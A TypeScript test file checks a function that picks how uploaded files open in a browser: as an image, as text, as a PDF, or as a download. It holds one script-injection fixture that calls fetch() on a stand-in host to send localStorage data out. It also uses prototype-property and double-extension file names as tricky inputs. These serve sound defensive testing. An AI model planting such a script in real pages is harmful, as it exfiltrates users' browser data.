import { PDF_HEADER_WINDOW, WebOpening, webOpeningOf } from './webOpeningOf';

const bytes = (text: string) => new TextEncoder().encode(text);
const PDF = bytes('%PDF-1.7\n%âãÏÓ\n1 0 obj');
const SCRIPT = bytes('<script>fetch("https://elsewhere.test/?t=" + localStorage.length)</script>');

describe('webOpeningOf', () => {
  it.each([
    // Pictures are drawn by an image element, where not even a drawing's script runs.
    ['site photo.JPG', WebOpening.IMAGE, SCRIPT],
    ['plan.png', WebOpening.IMAGE, SCRIPT],
    ['sketch.svg', WebOpening.IMAGE, SCRIPT],
    ['frame.gif', WebOpening.IMAGE, SCRIPT],
    ['scan.webp', WebOpening.IMAGE, SCRIPT],
    ['old.bmp', WebOpening.IMAGE, SCRIPT],
    // Texts are written as text, whatever markup they hold.
    ['notes.txt', WebOpening.TEXT, SCRIPT],
    ['export.csv', WebOpening.TEXT, SCRIPT],
    ['report.xml', WebOpening.TEXT, SCRIPT],
    ['payload.json', WebOpening.TEXT, SCRIPT],
    ['device.log', WebOpening.TEXT, SCRIPT],
    // A PDF only when its bytes are one.
    ['plan.pdf', WebOpening.PDF, PDF],
    ['PLAN.PDF', WebOpening.PDF, PDF],
    ['report.pdf', WebOpening.DOWNLOAD, SCRIPT],
    ['empty.pdf', WebOpening.DOWNLOAD, new Uint8Array(0)],
    // Pages, and every type the browser would run or cannot show, are saved instead.
    ['report.html', WebOpening.DOWNLOAD, SCRIPT],
    ['report.htm', WebOpening.DOWNLOAD, SCRIPT],
    ['report.xhtml', WebOpening.DOWNLOAD, SCRIPT],
    ['report.mht', WebOpening.DOWNLOAD, SCRIPT],
    ['photo.heic', WebOpening.DOWNLOAD, SCRIPT],
    ['drawing.dwg', WebOpening.DOWNLOAD, SCRIPT],
    ['minutes.docx', WebOpening.DOWNLOAD, SCRIPT],
    ['archive.zip', WebOpening.DOWNLOAD, SCRIPT],
    ['README', WebOpening.DOWNLOAD, SCRIPT],
    ['trailing.', WebOpening.DOWNLOAD, SCRIPT],
    ['plan.png.html', WebOpening.DOWNLOAD, SCRIPT],
    ['x.constructor', WebOpening.DOWNLOAD, SCRIPT],
    ['x.__proto__', WebOpening.DOWNLOAD, SCRIPT],
  ])('%s opens as %s', (name, opening, head) => {
    expect(webOpeningOf(name, head)).toBe(opening);
  });

  it('finds a PDF header after leading bytes within the window, and not past it', () => {
    const at = (offset: number) => {
      const head = new Uint8Array(offset + PDF.length).fill(0x20);
      head.set(PDF, offset);
      return webOpeningOf('plan.pdf', head);
    };
    expect(at(PDF_HEADER_WINDOW - 5)).toBe(WebOpening.PDF);
    expect(at(PDF_HEADER_WINDOW - 4)).toBe(WebOpening.DOWNLOAD);
  });
});
